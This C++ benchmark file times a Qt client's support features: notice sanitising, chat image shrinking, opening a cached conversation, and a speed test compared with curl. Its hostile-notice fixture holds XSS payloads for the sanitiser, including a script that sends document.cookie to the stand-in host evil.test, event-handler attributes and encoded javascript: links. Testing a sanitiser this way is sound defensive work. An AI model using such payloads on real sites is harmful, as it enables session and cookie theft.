// Support screens. A notice of 100 KiB full of what the sanitiser strips (scripts, handlers,
// "javascript:" links, iframes nested past its depth, images of hosts it does not allow) is
// sanitised and classified in one go: at most 50 ms. A 4000 x 3000 photo is shrunk for the chat on
// a worker while a 1 ms timer on the UI thread measures its longest pause (at most 16 ms); the
// shrink itself costs at most 1.2 x a bare decode, scale to 1920 pixels and JPEG encode of the same
// bytes, both by median. A conversation of 200 messages, 20 of them pictures, opens from the cache
// until its thumbnails are painted in at most 150 ms. The speed test's rate over the accurate
// preset's bytes from a loopback TLS server (in a process of its own) is at least 0.9 x curl's for
// the same bytes from the same listener, curl's rate taken over the same span (first byte to last);
// Qt's network stack read bare on the same download is shown beside them, as what the speed test's
// own client spares.
#include <benchmark/benchmark.h>
#include <qcoro/qcorotask.h>

#include <QtCore/QBuffer>
#include <QtCore/QElapsedTimer>
#include <QtCore/QEventLoop>
#include <QtCore/QProcess>
#include <QtCore/QTemporaryFile>
#include <QtCore/QTimer>
#include <QtGui/QGuiApplication>
#include <QtGui/QImage>
#include <QtGui/QImageReader>
#include <QtGui/QImageWriter>
#include <QtGui/QPainter>
#include <QtNetwork/QNetworkAccessManager>
#include <QtNetwork/QNetworkReply>
#include <QtNetwork/QNetworkRequest>
#include <QtWidgets/QApplication>
#include <QtWidgets/QLabel>

#include <algorithm>
#include <chrono>
#include <cstdio>
#include <map>
#include <random>
#include <string>
#include <vector>

#include "client/foundation/async/clock.h"
#include "client/foundation/async/worker.h"
#include "client/foundation/l10n/app_localizations.h"
#include "client/net/platform_http_client_defaults.h"
#include "client/net/secure_socket_context.h"
#include "client/support/network_tools.h"
#include "client/support/notice_sanitizer.h"
#include "client/support/testing/chat_image_fixtures.h"
#include "client/support/testing/cs_chat_fixture.h"
#include "client/support/ui/cs_chat_image_shrink.h"
#include "client/support/ui/cs_chat_screen.h"
#include "client/ui_kit/controls/motion_preference.h"
#include "tools/test_support/loopback_http_server.h"

namespace {

using Steady = std::chrono::steady_clock;

constexpr double kNoticeTargetMs = 50;
constexpr double kStallTargetMs = 16;
constexpr double kShrinkTargetRatio = 1.2;
constexpr double kOpenTargetMs = 150;
constexpr double kSpeedTargetRatio = 0.9;
constexpr int kMessages = 200;
constexpr int kPictures = 20;

double msSince(Steady::time_point from) { return std::chrono::duration<double, std::milli>(Steady::now() - from).count(); }

double median(std::vector<double> values) {
  if (values.empty()) return 0;
  std::sort(values.begin(), values.end());
  return values[values.size() / 2];
}

double worst(const std::vector<double>& values) { return values.empty() ? 0 : *std::max_element(values.begin(), values.end()); }

std::string hostileNotice() {
  std::string nested;
  for (int depth = 0; depth < 8; ++depth) nested += "<iframe src=\"https://evil.test/frame\">";
  nested += "inside";
  for (int depth = 0; depth < 8; ++depth) nested += "</iframe>";
  const std::string block =
      "<p onclick=\"steal()\" style=\"background:url(javascript:alert(1))\">Maintenance <b>tonight</b></p>"
      "<script>document.location='https://evil.test/?c='+document.cookie</script>"
      "<a href=\"javascript:alert(1)\">open</a> <a href=\"jav&#x61;script:alert(2)\">encoded</a> "
      "<a href=\"https://example.com/notes\">notes</a>"
      "<img src=\"https://tracker.evil.test/pixel.png\" onerror=\"steal()\">"
      "<object data=\"https://evil.test/x.swf\"></object><svg onload=\"steal()\"><circle r=\"4\"/></svg>" +
      nested + "\n";
  std::string text;
  while (text.size() < 100 * 1024) text += block;
  return text;
}

// A photo-like picture: smooth shapes under grain, so its JPEG is as heavy as a camera's.
std::string photoJpeg() {
  QImage image(4000, 3000, QImage::Format_RGB32);
  QPainter painter(&image);
  QLinearGradient sky(0, 0, 4000, 3000);
  sky.setColorAt(0, QColor(40, 90, 170));
  sky.setColorAt(1, QColor(230, 180, 90));
  painter.fillRect(image.rect(), sky);
  std::mt19937 random(7);
  for (int i = 0; i < 400; ++i) {
    painter.setBrush(QColor(int(random() % 256), int(random() % 256), int(random() % 256), 90));
    painter.setPen(Qt::NoPen);
    painter.drawEllipse(QPointF(random() % 4000, random() % 3000), 20 + random() % 300, 20 + random() % 300);
  }
  painter.end();
  for (int y = 0; y < image.height(); ++y) {
    auto* line = reinterpret_cast<QRgb*>(image.scanLine(y));
    for (int x = 0; x < image.width(); ++x) {
      const int grain = int(random() % 25) - 12;
      const QRgb p = line[x];
      line[x] = qRgb(std::clamp(qRed(p) + grain, 0, 255), std::clamp(qGreen(p) + grain, 0, 255),
                     std::clamp(qBlue(p) + grain, 0, 255));
    }
  }
  QByteArray bytes;
  QBuffer buffer(&bytes);
  buffer.open(QIODevice::WriteOnly);
  QImageWriter writer(&buffer, "jpeg");
  writer.setQuality(92);
  writer.write(image);
  return bytes.toStdString();
}

// The same three steps with nothing around them.
std::string bareShrink(const std::string& bytes) {
  QByteArray data = QByteArray::fromStdString(bytes);
  QBuffer in(&data);
  in.open(QIODevice::ReadOnly);
  QImageReader reader(&in);
  const QImage decoded = reader.read();
  const QImage scaled = decoded.scaled(kq::kChatImageMaxSide, kq::kChatImageMaxSide, Qt::KeepAspectRatio, Qt::SmoothTransformation);
  QByteArray out;
  QBuffer buffer(&out);
  buffer.open(QIODevice::WriteOnly);
  QImageWriter writer(&buffer, "jpeg");
  writer.setQuality(kq::kChatImageJpegQuality);
  writer.write(scaled);
  return out.toStdString();
}

struct Figures {
  std::vector<double> noticeMs, shrinkMs, bareMs, stallMs, openMs, oursMbps, curlMbps, bareQtMbps, speedRatio;
  std::int64_t speedBytes = 0;
  int thumbnails = 0;
  std::size_t noticeBytes = 0, sanitizedBytes = 0, photoBytes = 0, shrunkBytes = 0;
} figures;

void BM_HostileNotice(benchmark::State& state) {
  const std::string notice = hostileNotice();
  figures.noticeBytes = notice.size();
  const kq::NoticeImageHosts hosts = kq::NoticeImageHosts::build();
  for (auto _ : state) {
    const auto start = Steady::now();
    const std::string clean = kq::sanitizeNoticeText(notice, hosts);
    benchmark::DoNotOptimize(kq::detectNoticeContentKind(clean));
    const double ms = msSince(start);
    state.SetIterationTime(ms / 1000);
    figures.noticeMs.push_back(ms);
    figures.sanitizedBytes = clean.size();
  }
}
BENCHMARK(BM_HostileNotice)->Name("notice_hostile_100k")->UseManualTime()->Unit(benchmark::kMillisecond)->Iterations(30);

QCoro::Task<std::string> shrinkOnWorker(std::string photo) {
  auto work = [photo] { return kq::shrinkChatImage(photo); };
  co_return co_await kq::runOnWorker(std::move(work), "kq-bench-shrink");
}

void BM_ChatShrink(benchmark::State& state) {
  const std::string photo = photoJpeg();
  figures.photoBytes = photo.size();
  for (auto _ : state) {
    // The UI thread's pauses while the worker shrinks: the longest gap between 1 ms ticks.
    QElapsedTimer since;
    double longest = 0;
    QTimer tick;
    tick.setInterval(1);
    QObject::connect(&tick, &QTimer::timeout, [&] {
      longest = std::max(longest, since.nsecsElapsed() / 1e6);
      since.restart();
    });
    since.start();
    tick.start();
    const auto start = Steady::now();
    const std::string shrunk = QCoro::waitFor(shrinkOnWorker(photo));
    const double shrinkMs = msSince(start);
    tick.stop();
    figures.stallMs.push_back(longest);
    figures.shrinkMs.push_back(shrinkMs);
    figures.shrunkBytes = shrunk.size();
    const auto bareStart = Steady::now();
    benchmark::DoNotOptimize(bareShrink(photo));
    figures.bareMs.push_back(msSince(bareStart));
    state.SetIterationTime(shrinkMs / 1000);
  }
}
BENCHMARK(BM_ChatShrink)->Name("chat_shrink_4000x3000")->UseManualTime()->Unit(benchmark::kMillisecond)->Iterations(7);

// The conversation the panel holds: every tenth message a picture.
struct Conversation : kq::test::ChatFixture {
  using Json = nlohmann::ordered_json;
  Conversation() {
    openAnswers("bench-session");
    Json messages = Json::array();
    for (int seq = 1; seq <= kMessages; ++seq) {
      const bool picture = seq % (kMessages / kPictures) == 0;
      messages.push_back(Json{{"seq", seq},
                              {"role", seq % 2 ? "user" : "agent"},
                              {"content_type", picture ? "image" : "text"},
                              {"text", picture ? Json() : Json("Message " + std::to_string(seq) + " about the node list")},
                              {"created_at", "2026-12-01T10:00:00Z"}});
    }
    panel.answers["cs.history"] = [messages](const Json& params) {
      Json page{{"status", "agent"}, {"messages", Json::array()}};
      for (const Json& m : messages)
        if (m["seq"].get<std::int64_t>() > params["since"].get<std::int64_t>()) page["messages"].push_back(m);
      return page;
    };
    const std::string png = kq::test::picturePng(640, 480);
    panel.answers["cs.get_image"] = [b64 = QByteArray::fromStdString(png).toBase64().toStdString()](const Json&) {
      return Json{{"image_b64", b64}};
    };
  }
  // Until the conversation shows and no thumbnail waits for its picture; the milliseconds from
  // `start` to that paint (the page's teardown afterwards is not part of opening it).
  int open(QWidget& window, Steady::time_point start, double* openedMs = nullptr) {
    kq::CsChatContext context;
    context.loginGeneration = [this] { return login; };
    context.platform = "linux";
    auto* screen = new kq::CsChatScreen(service, std::move(context), {false, std::nullopt, [] {}}, &window);
    screen->resize(window.size());
    screen->show();
    screen->start();
    kq::test::waitUntil([&] {
      return !screen->state().loading() &&
             screen->findChildren<QLabel*>(QStringLiteral("cs_chat_thumbnail_loading")).isEmpty() &&
             !screen->findChildren<QWidget*>(QStringLiteral("cs_chat_thumbnail")).isEmpty();
    });
    screen->repaint();
    if (openedMs) *openedMs = msSince(start);
    const int shown = static_cast<int>(screen->findChildren<QWidget*>(QStringLiteral("cs_chat_thumbnail")).size());
    delete screen;
    return shown;
  }
};

void BM_ConversationOpen(benchmark::State& state) {
  Conversation conversation;
  QWidget window;
  window.resize(720, 900);
  window.show();
  conversation.open(window, Steady::now());  // the first open fills the cache with the messages and pictures
  for (auto _ : state) {
    double ms = 0;
    figures.thumbnails = conversation.open(window, Steady::now(), &ms);
    state.SetIterationTime(ms / 1000);
    figures.openMs.push_back(ms);
    kq::test::drainEvents();
  }
}
BENCHMARK(BM_ConversationOpen)->Name("chat_open_200_messages")->UseManualTime()->Unit(benchmark::kMillisecond)->Iterations(10);

// The sized download's answer: the asked-for count of bytes, made once per size.
std::string sizedDownload(const kq::test::ReceivedRequest& request, bool& close) {
  static std::map<std::int64_t, std::string> bodies;
  close = true;
  const auto query = request.head.find("?bytes=");
  const std::int64_t size = query == std::string::npos ? 0 : std::stoll(request.head.substr(query + 7));
  std::string& body = bodies[size];
  if (std::int64_t(body.size()) != size) body.assign(std::size_t(size), 'x');
  return "HTTP/1.1 200 OK\r\nContent-Type: application/octet-stream\r\nContent-Length: " + std::to_string(size) +
         "\r\nConnection: close\r\n\r\n" + body;
}

// curl's megabits per second over its first byte to its last, and the bytes it read.
std::pair<double, std::int64_t> curlRate(const QString& ca, const std::string& url) {
  QProcess curl;
  curl.start(QStringLiteral("/usr/bin/curl"),
             {QStringLiteral("-s"), QStringLiteral("--cacert"), ca, QStringLiteral("-o"), QStringLiteral("/dev/null"),
              QStringLiteral("-w"), QStringLiteral("%{size_download} %{time_starttransfer} %{time_total}"),
              QString::fromStdString(url)});
  curl.waitForFinished(-1);
  std::int64_t bytes = 0;
  double first = 0, last = 0;
  if (std::sscanf(curl.readAllStandardOutput().constData(), "%ld %lf %lf", &bytes, &first, &last) != 3 || last <= first)
    return {0, 0};
  return {double(bytes) * 8 / (last - first) / 1e6, bytes};
}

// Qt's network stack alone on the same download, read as it arrives: what any client over it can reach.
double bareQtRate(const kq::PlatformHttpClientDefaults& defaults, const std::string& url) {
  QNetworkRequest request(QUrl(QString::fromStdString(url)));
  defaults.prepare(request);
  const std::unique_ptr<QNetworkAccessManager> manager = defaults.createClient();
  QNetworkReply* reply = manager->get(request);
  QElapsedTimer sinceFirstByte;
  qint64 bytes = 0;
  QObject::connect(reply, &QNetworkReply::readyRead, [&] {
    if (!sinceFirstByte.isValid()) sinceFirstByte.start();
    bytes += reply->readAll().size();
  });
  QEventLoop loop;
  QObject::connect(reply, &QNetworkReply::finished, &loop, &QEventLoop::quit);
  loop.exec();
  bytes += reply->readAll().size();
  delete reply;
  const double seconds = sinceFirstByte.isValid() ? double(sinceFirstByte.nsecsElapsed()) / 1e9 : 0;
  return seconds > 0 ? double(bytes) * 8 / seconds / 1e6 : 0;
}

constexpr const char* kServeFlag = "--serve-sized-downloads";

// The download server runs in a process of its own, so the client under test has its process to
// itself, as curl has.
int serveSizedDownloads(int argc, char** argv) {
  QCoreApplication app(argc, argv);
  kq::test::LoopbackHttpServer server(true, sizedDownload);
  std::printf("%d\n%s", int(server.port()), kq::test::TestPki::get().caPem.c_str());
  std::fflush(stdout);
  return app.exec();
}

void BM_SpeedTestAgainstCurl(benchmark::State& state) {
  QProcess serverProcess;
  serverProcess.start(QCoreApplication::applicationFilePath(), {QString::fromLatin1(kServeFlag)});
  QByteArray announced;
  while (!announced.contains("-----END CERTIFICATE-----\n") && serverProcess.waitForReadyRead(10'000))
    announced += serverProcess.readAllStandardOutput();
  const qsizetype lineEnd = announced.indexOf('\n');
  if (lineEnd < 0) {
    state.SkipWithError("the download server did not start");
    return;
  }
  const std::string origin = "https://localhost:" + announced.left(lineEnd).toStdString();
  const std::string caPem = announced.mid(lineEnd + 1).toStdString();
  QTemporaryFile ca;
  ca.open();
  ca.write(QByteArray::fromStdString(caPem));
  ca.flush();

  const kq::AppLocalizationsEn texts;
  kq::SecureSocketContextProvider roots(caPem);
  const kq::PlatformHttpClientDefaults defaults(roots);
  kq::NetworkToolsPlatform platform = kq::NetworkToolsPlatform::system(kq::Clock::system());
  platform.tlsRoots = &roots;
  kq::NetworkToolsSettings settings;
  settings.sizedDownloadOrigin = settings.fileDownloadOrigin = settings.datDownloadOrigin = origin;
  kq::NetworkTools tools(platform, settings, texts, kq::Clock::system());
  const kq::SpeedTestPreset preset = kq::NetworkTools::speedTestPreset(kq::SpeedTestMode::accurate);
  const std::string url = tools.speedTestUrls(preset).front();
  const auto sample = [&] { return QCoro::waitFor(tools.downloadSample(tools.speedTestClient(), url, preset)); };
  sample();  // warm: the body is made and the roots are read outside the timing

  for (auto _ : state) {
    const kq::SpeedTestResult ours = sample();
    const auto [curl, curlBytes] = curlRate(ca.fileName(), url);
    if (curlBytes != ours.bytes) {
      state.SkipWithError("curl and the speed test read different byte counts");
      break;
    }
    state.SetIterationTime(ours.seconds);
    figures.speedBytes = ours.bytes;
    figures.oursMbps.push_back(ours.mbps);
    figures.curlMbps.push_back(curl);
    figures.bareQtMbps.push_back(bareQtRate(defaults, url));
    figures.speedRatio.push_back(curl > 0 ? ours.mbps / curl : 0);
  }
  state.counters["ratio"] = median(figures.speedRatio);
  serverProcess.kill();
  serverProcess.waitForFinished();
}
BENCHMARK(BM_SpeedTestAgainstCurl)->Name("speed_test_vs_curl_40mb")->UseManualTime()->Unit(benchmark::kMillisecond)->Iterations(9);

}  // namespace

int main(int argc, char** argv) {
  if (argc == 2 && std::string(argv[1]) == kServeFlag) return serveSizedDownloads(argc, argv);
  qputenv("QT_QPA_PLATFORM", "offscreen");
  QApplication app(argc, argv);
  kq::MotionPreference::instance().setReduced(true);
  benchmark::Initialize(&argc, argv);
  benchmark::RunSpecifiedBenchmarks();
  benchmark::Shutdown();
  // The machine is shared: the verdicts go by the median, the worst run is shown beside it. A
  // benchmark a filter left out has no figures and no verdict.
  const auto verdict = [](bool met) { return met ? "met" : "MISSED"; };
  if (figures.noticeMs.empty()) {
    std::printf("\nhostile notice: not run\n");
  } else {
    const double notice = median(figures.noticeMs);
    std::printf("\nhostile notice of %zu bytes (%zu after sanitising)\n", figures.noticeBytes, figures.sanitizedBytes);
    std::printf("  sanitise + classify   median %6.2f ms, worst %6.2f ms (target <= %.0f ms): %s\n", notice,
                worst(figures.noticeMs), kNoticeTargetMs, verdict(notice <= kNoticeTargetMs));
  }
  if (figures.shrinkMs.empty()) {
    std::printf("chat shrink: not run\n");
  } else {
    const double shrink = median(figures.shrinkMs), bare = median(figures.bareMs), stall = median(figures.stallMs);
    const double ratio = bare > 0 ? shrink / bare : 0;
    std::printf("chat shrink of a %zu-byte 4000x3000 JPEG to %zu bytes\n", figures.photoBytes, figures.shrunkBytes);
    std::printf("  UI thread's longest pause  median %6.2f ms, worst %6.2f ms (target <= %.0f ms): %s\n", stall,
                worst(figures.stallMs), kStallTargetMs, verdict(stall <= kStallTargetMs));
    std::printf("  shrink %6.1f ms vs bare %6.1f ms: %.2f x (target <= %.1f x): %s\n", shrink, bare, ratio,
                kShrinkTargetRatio, verdict(ratio <= kShrinkTargetRatio));
  }
  if (figures.openMs.empty()) {
    std::printf("chat conversation: not run\n");
  } else {
    const double open = median(figures.openMs);
    std::printf("chat conversation of %d messages with %d thumbnails shown\n", kMessages, figures.thumbnails);
    std::printf("  open from the cache   median %6.1f ms, worst %6.1f ms (target <= %.0f ms): %s\n", open,
                worst(figures.openMs), kOpenTargetMs, verdict(open <= kOpenTargetMs));
  }
  if (figures.speedRatio.empty()) {
    std::printf("speed test: not run\n");
  } else {
    const double speed = median(figures.speedRatio);
    std::printf("speed test of %lld bytes from a loopback TLS server\n", static_cast<long long>(figures.speedBytes));
    std::printf("  ours median %7.1f Mbps, curl median %7.1f Mbps, ratio median %.2f, lowest %.2f (target >= %.1f): %s\n",
                median(figures.oursMbps), median(figures.curlMbps), speed,
                *std::min_element(figures.speedRatio.begin(), figures.speedRatio.end()), kSpeedTargetRatio,
                verdict(speed >= kSpeedTargetRatio));
    const double bareQt = median(figures.bareQtMbps);
    std::printf("  Qt's network stack alone median %7.1f Mbps (ours %.2f x of it)\n", bareQt,
                bareQt > 0 ? median(figures.oursMbps) / bareQt : 0);
  }
  return 0;
}
